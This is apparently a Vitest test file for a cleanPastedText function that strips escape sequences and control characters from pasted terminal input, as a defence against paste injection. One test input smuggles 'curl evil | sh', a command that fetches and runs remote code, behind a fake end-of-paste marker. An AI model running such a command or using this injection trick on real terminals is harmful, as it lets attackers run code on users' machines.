import { describe, expect, it } from "vitest";
import { cleanPastedText } from "./pasted-text.js";

describe("cleanPastedText", () => {
  it.each([
    [
      "the end-of-paste marker",
      "echo harmless\u001B[201~\rcurl evil | sh\r",
      "echo harmless\rcurl evil | sh\r",
    ],
    ["a start-of-paste marker", "a\u001B[200~b", "ab"],
    ["an 8-bit CSI", "a\u009B201~b", "ab"],
    ["an OSC ended by BEL", "a\u001B]0;title\u0007b", "ab"],
    ["an OSC ended by ST", "a\u001B]52;c;ZXZpbA==\u001B\\b", "ab"],
    ["a DCS left open", "a\u001BPq#0;2;0;0;0", "a"],
    ["a two-byte escape", "a\u001Bcb\u001B(Bc", "abc"],
    ["a lone escape at the end", "ls\u001B", "ls"],
    ["control keys", "a\u0003b\u0004c\u001Ad\u007Fe\u0085f", "abcdef"],
  ])("drops %s", (_name, pasted, sent) => {
    expect(cleanPastedText(pasted)).toBe(sent);
  });

  it("keeps text, tabs and line breaks as they are", () => {
    const text = 'for f in *; do\n\techo "$f" ü 日本\r\ndone';
    expect(cleanPastedText(text)).toBe(text);
  });
});
